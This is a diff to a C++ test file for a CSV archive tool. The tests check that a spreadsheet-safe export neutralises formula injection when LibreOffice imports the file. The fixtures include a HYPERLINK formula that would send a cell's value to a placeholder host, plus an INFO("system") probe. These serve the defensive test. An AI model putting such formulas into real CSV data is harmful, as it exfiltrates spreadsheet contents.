@@ -93,11 +93,19 @@ TEST(CsvSpreadsheet, LibreOfficeCalcWithTextColumnsGivesTheArchiveBackAndItsDefa
   TempDir work;
   RunResult exported = run_csv(archive.dir.path, {"export", "games", work / "giochi.csv"});
   ASSERT_EQ(exported.status, 0) << exported.err;
+  const std::string csv = work / "giochi.csv";
   EXPECT_EQ(exported.err,
-            companion::errors({work / "giochi.csv" +
-                               ": 4 titles and 1 other field would be taken by a spreadsheet as "
-                               "a number, a date or a formula; open it with every column as text "
-                               "to keep them (see vekarchive-csv(1))"}));
+            companion::errors(
+                {csv + ": 2 fields begin as a formula does (= + - @, a tab or a CR first), which a "
+                       "spreadsheet may run: record 2 (row 3): titolo: \u00AB=1+1\u00BB; record 6 "
+                       "(row 7): titolo: \u00AB+39 Punti\u00BB",
+                 csv + ": 3 fields would be taken by a spreadsheet as a number or a date, losing "
+                       "leading zeros: record 1 (row 2): voto: \u00AB"
+                       "08\u00BB; record 1 (row 2): titolo: \u00AB"
+                       "007\u00BB; record 3 (row 4): titolo: \u00AB"
+                       "1/2\u00BB",
+                 csv + ": open it with every column as text to keep them, or export with "
+                       "--spreadsheet-safe (see vekarchive-csv(1))"}));
 
   // Every column as text (format 2), comma, quote, UTF-8 (76), from the first line; back to CSV
   // with the same separator, quote and character set.
@@ -158,3 +166,59 @@ TEST(CsvSpreadsheet, LibreOfficeCalcWithTextColumnsGivesTheArchiveBackAndItsDefa
 }
 
 }  // namespace
+
+// The spreadsheet-safe form through the spreadsheet's default import: a formula that would send
+// a cell to a stranger's host stays the text it is, and what comes back, by either way the
+// spreadsheet treats the apostrophes, is the list itself; straight back, the form is undone
+// exactly, a title that begins with an apostrophe too.
+TEST(CsvSpreadsheet, ASpreadsheetSafeExportKeepsFormulasAsTextUnderTheDefaults) {
+  const std::string soffice = find_soffice();
+  if (soffice.empty())
+    GTEST_SKIP() << "soffice is not installed (Debian: apt-get install libreoffice-calc-nogui)";
+  const std::string link = R"(=HYPERLINK("http://example.invalid/?"&A1;"click"))";
+  const std::string games =
+      game_record("3", "1990", "9", link) + game_record("3", "1990", "9", "=INFO(\"system\")") +
+      game_record("03", "1990", "+8", "'Allo 'Allo") + game_record("4", "1990", "7", "Zelda");
+  ArchiveDir archive(games, "");
+  TempDir work;
+  RunResult exported =
+      run_csv(archive.dir.path, {"export", "games", work / "safe.csv", "--spreadsheet-safe"});
+  ASSERT_EQ(exported.status, 0) << exported.err;
+  EXPECT_NE(exported.err.find("not the list byte for byte"), std::string::npos) << exported.err;
+
+  std::filesystem::create_directories(work / "default");
+  std::filesystem::create_directories(work / "default-back");
+  ASSERT_NO_FATAL_FAILURE(
+      convert(work, soffice, {"--convert-to", "xlsx"}, work / "safe.csv", work / "default"));
+  ASSERT_NO_FATAL_FAILURE(convert(work, soffice,
+                                  {"--convert-to", "csv:Text - txt - csv (StarCalc):44,34,76,1"},
+                                  work / "default/safe.xlsx", work / "default-back"));
+  // The sheet itself holds no formula: the title is a text cell.
+  std::filesystem::create_directories(work / "sheet");
+  RunOptions unzip;
+  unzip.executable = "/usr/bin/unzip";
+  unzip.arguments = {"-o", "-q", work / "default/safe.xlsx", "-d", work / "sheet"};
+  RunResult unzipped = run(work.path, "", unzip);
+  if (unzipped.status == 0) {
+    std::string sheet = read_file(work / "sheet/xl/worksheets/sheet1.xml");
+    EXPECT_EQ(sheet.find("<f>"), std::string::npos) << sheet;
+    EXPECT_EQ(sheet.find("<f "), std::string::npos) << sheet;
+  }
+  auto back = rows_of(read_file(work / "default-back/safe.csv"));
+  ASSERT_EQ(back.size(), 5u) << read_file(work / "default-back/safe.csv");
+  EXPECT_NE(back[1][3].find("HYPERLINK(\"http://example.invalid/?\"&A1;\"click\")"),
+            std::string::npos)
+      << back[1][3];
+  EXPECT_NE(back[2][3].find("INFO(\"system\")"), std::string::npos) << back[2][3];
+  RunResult dry = run_csv(archive.dir.path, {"import", "games", work / "default-back/safe.csv",
+                                             "--replace", "--dry-run"});
+  EXPECT_EQ(dry.status, 0) << dry.err;
+  EXPECT_NE(dry.out.find("; 0 records differ from the list it holds"), std::string::npos)
+      << dry.out;
+
+  // Straight back, with nothing between.
+  ArchiveDir other(game_record("1", "1", "1", "other"), "");
+  RunResult imported = run_csv(other.dir.path, {"import", "games", work / "safe.csv", "--replace"});
+  EXPECT_EQ(imported.status, 0) << imported.err;
+  EXPECT_EQ(read_file(other.dir / "games.dat"), games);
+}
